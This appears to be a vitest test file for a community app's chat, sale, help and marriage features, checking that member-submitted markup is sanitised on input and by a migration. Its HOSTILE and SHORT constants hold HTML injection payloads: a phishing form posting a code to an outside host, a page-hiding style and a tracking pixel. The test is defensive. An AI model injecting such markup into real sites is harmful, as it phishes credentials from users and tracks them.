import { type FastifyInstance } from 'fastify';
import { describe, expect, it } from 'vitest';

import { storeMessage } from '../../../server/chat/store';
import { migrations } from '../../../server/db/migrations';
import { addNotice } from '../../../server/help/store';
import { saveCandidate } from '../../../server/marriage/store';
import { API_ROOT, WEB_ROOT } from '../../../server/roots';
import { addEnquiry, addItem } from '../../../server/sale/store';
import { bearer, postForm, signIn, type SignedIn } from '../../fixtures/members';
import { heldClock, startServer } from './helper';

// A phishing form that posts elsewhere, a sheet that hides the app, and a picture that reports the
// reader's visit, after a little formatting that stays.
const HOSTILE =
  'Namaste <b>ji</b> <form action="http://other.host/x" method=post><input name=code placeholder="Enter your code">' +
  '<button>OK</button></form><style>*{display:none}</style><img src="http://other.host/pixel">';
const CLEAN = 'Namaste <b>ji</b> OK';
// The same within the 100 characters of the short fields.
const SHORT = '<b>ji</b> <input name=code><button>OK</button><style>*{}</style><img src=//o.st/p>';
const SHORT_CLEAN = '<b>ji</b> OK';

interface Community {
  app: FastifyInstance;
  asha: SignedIn;
  ravi: SignedIn;
}

const read = async (c: Community, url: string, reader: SignedIn) => {
  const reply = await c.app.inject({ url, headers: bearer(reader.token) });
  expect(reply.statusCode, reply.body).toBe(200);
  return reply.json();
};

const sent = async (reply: Promise<{ statusCode: number; body: string }>) => {
  const { statusCode, body } = await reply;
  expect(statusCode, body).toBe(200);
  return JSON.parse(body) as Record<string, unknown>;
};

const advert = (c: Community, fields: Record<string, string>) =>
  sent(
    postForm(
      c.app,
      'sale_api/data_insert_api',
      {
        title: 'Hero cycle',
        description: 'Blue',
        oldtime: '2 years',
        price: '1500',
        name: 'Asha Verma',
        address: 'Indore',
        contact_no: '9876543210',
        remark: '',
        user_id: String(c.asha.id),
        ...fields,
      },
      c.asha,
    ),
  ).then((body) => body.last_id as number);

const notice = (c: Community, fields: Record<string, string>) =>
  sent(
    c.app.inject({
      method: 'POST',
      url: `${API_ROOT}/helpRequest`,
      headers: { 'content-type': 'text/plain;charset=UTF-8', ...bearer(c.asha.token) },
      payload: JSON.stringify({
        title: 'Need a wheelchair',
        description: 'For two weeks',
        help_type: '0',
        mobile_no: 9876543210,
        opt_date: '2025-03-01',
        ...fields,
      }),
    }),
  );

const candidate = (c: Community, fields: Record<string, string>) =>
  sent(
    postForm(
      c.app,
      'marriage/marriage_registration_api',
      {
        name: 'Priya',
        surname: 'Sharma',
        gender: 'female',
        father_name: 'Mohan Sharma',
        education: 'B.Sc.',
        profession: 'Teacher',
        mobile_no: '9876543210',
        state_id: '21',
        city_id: '2229',
        gotra: 'Kashyap',
        others_info: '',
        city_name: 'Indore',
        state_name: 'Madhya Pradesh',
        address: 'MG Road',
        dob: '1998-05-20',
        maker_id: String(c.asha.id),
        ...fields,
      },
      c.asha,
    ),
  );

type RoundTrip = (c: Community, text: string) => Promise<string[]>;
// Fields of 200 characters or fewer.
const SHORT_FIELDS: ReadonlySet<string> = new Set(['title', 'oldtime', 'education', 'profession', 'gotra']);

/**
 * Each area: the hostile text sent in one field by Asha, and that field wherever Ravi (or the
 * owner) reads it.
 */
const AREAS: [area: string, field: string, RoundTrip][] = [
  [
    'a chat message, in the conversation, the download and the partner list',
    'message',
    async (c, text) => {
      const form = { message: text, sender_id: String(c.asha.id), receiver_id: String(c.ravi.id) };
      await sent(postForm(c.app, 'chat/chat', form, c.asha));
      const { chat } = await read(c, `${WEB_ROOT}/chat/chat/${c.ravi.id}/${c.asha.id}.json`, c.ravi);
      const downloaded = await read(c, `${API_ROOT}/chatMessages/${c.ravi.id}/0`, c.ravi);
      const { chatusers } = await read(c, `${WEB_ROOT}/chat/receiverchat/${c.ravi.id}.json`, c.ravi);
      return [chat[0].message, downloaded[0].message, chatusers[0].message];
    },
  ],
  ...(['title', 'description', 'oldtime', 'address', 'remark'] as const).map(
    (field): (typeof AREAS)[number] => [
      `an advert's ${field}, in the list and the advert`,
      field,
      async (c, text) => {
        const id = await advert(c, { [field]: text });
        const { data: list } = await read(c, `${WEB_ROOT}/sale_api/getSaleData`, c.ravi);
        const { data } = await read(c, `${WEB_ROOT}/sale_api/getSaleDataById/${id}`, c.ravi);
        return [list[0].sale_data[field], data.sale_data[0][field]];
      },
    ],
  ),
  [
    'an enquiry, as the owner reads it',
    'message',
    async (c, text) => {
      const id = await advert(c, {});
      const form = { message: text, buyer_id: String(c.ravi.id), sale_request_id: String(id) };
      await sent(postForm(c.app, 'sale_api/data_insertion_api', form, c.ravi));
      const { data } = await read(c, `${WEB_ROOT}/sale_api/getSaleDataById/${id}`, c.asha);
      return [data.message[0].message];
    },
  ],
  ...(['title', 'description'] as const).map((field): (typeof AREAS)[number] => [
    `a help notice's ${field}`,
    field,
    async (c, text) => {
      await notice(c, { [field]: text });
      const list = await read(c, `${API_ROOT}/helpData/0`, c.ravi);
      return [list[0][field]];
    },
  ]),
  ...(['education', 'profession', 'gotra', 'address', 'others_info'] as const).map(
    (field): (typeof AREAS)[number] => [
      `a candidate's ${field}, in the search and the maker's list`,
      field,
      async (c, text) => {
        await candidate(c, { [field]: text });
        const found = await read(c, `${WEB_ROOT}/marriage/candidate_data/couple/0/0.json`, c.ravi);
        const own = await read(c, `${WEB_ROOT}/marriage/candidate_by_maker/${c.asha.id}`, c.asha);
        return [found.data[0][field], own.data[0][field]];
      },
    ],
  ),
];

async function community(): Promise<Community> {
  const { clock } = heldClock('2025-03-01T09:30:00.000Z');
  const app = await startServer({ clock });
  const asha = await signIn(app, { mobile_no: '9000000061', name: 'Asha Verma' });
  const ravi = await signIn(app, { mobile_no: '9000000062', name: 'Ravi Patel' });
  return { app, asha, ravi };
}

describe("members' markup on the way in", () => {
  it.each(AREAS)('%s: only its simple formatting reaches the reader', async (_area, field, roundTrip) => {
    const c = await community();
    const short = SHORT_FIELDS.has(field);
    const shown = await roundTrip(c, short ? SHORT : HOSTILE);
    expect(shown).toEqual(shown.map(() => (short ? SHORT_CLEAN : CLEAN)));
  });

  it.each(AREAS)('%s: plain text stays exactly as typed', async (_area, _field, roundTrip) => {
    const c = await community();
    const typed = 'Price < 2000 & "fair", 3>2 <3';
    const shown = await roundTrip(c, typed);
    expect(shown).toEqual(shown.map(() => typed));
  });
});

describe('texts stored before they were cleaned on the way in', () => {
  it('are cleaned once when the server is updated; plain text stays as it was', async () => {
    const { app, asha, ravi } = await community();
    const db = app.db;
    const now = new Date('2025-03-01T09:30:00.000Z');
    const PLAIN = 'Price < 2000 & "fair" <3';
    const message = (text: string) =>
      storeMessage(
        db,
        {
          sender_id: asha.id,
          receiver_id: ravi.id,
          message: text,
          send_date: '2025-03-01',
          send_time: '9:30:5',
        },
        now,
      );
    await message(HOSTILE);
    await message(PLAIN);
    const item = { oldtime: '', price_paise: 150_000, name: '', address: '', contact_no: '', remark: PLAIN };
    const saleId = await addItem(db, asha.id, { ...item, title: SHORT, description: HOSTILE }, now);
    await addEnquiry(db, { saleId, memberId: ravi.id, message: HOSTILE }, now);
    const notice = {
      title: SHORT,
      description: HOSTILE,
      help_type: '0',
      mobile_no: '',
      opt_date: '2025-03-01',
    };
    await addNotice(db, asha.id, notice, now);
    const person = { name: 'Priya', surname: '', gender: 'female', father_name: '', dob: '', mobile_no: '' };
    const place = { state_id: null, city_id: null, state_name: '', city_name: '' };
    const texts = { education: SHORT, profession: PLAIN, gotra: '', address: '', others_info: HOSTILE };
    await saveCandidate(
      db,
      { maker: asha.id, id: undefined, fields: { ...person, ...place, ...texts } },
      now,
    );

    await migrations['0018-member-markup'].up(db);

    const messages = await db.selectFrom('chat_messages').select('message').orderBy('id').execute();
    expect(messages.map((row) => row.message)).toEqual([CLEAN, PLAIN]);
    expect(
      await db.selectFrom('sale_items').select(['title', 'description', 'remark']).executeTakeFirst(),
    ).toEqual({ title: SHORT_CLEAN, description: CLEAN, remark: PLAIN });
    expect(await db.selectFrom('sale_enquiries').select('message').executeTakeFirst()).toEqual({
      message: CLEAN,
    });
    expect(await db.selectFrom('help_notices').select(['title', 'description']).executeTakeFirst()).toEqual({
      title: SHORT_CLEAN,
      description: CLEAN,
    });
    expect(
      await db
        .selectFrom('marriage_candidates')
        .select(['education', 'profession', 'others_info'])
        .executeTakeFirst(),
    ).toEqual({ education: SHORT_CLEAN, profession: PLAIN, others_info: CLEAN });
  });
});
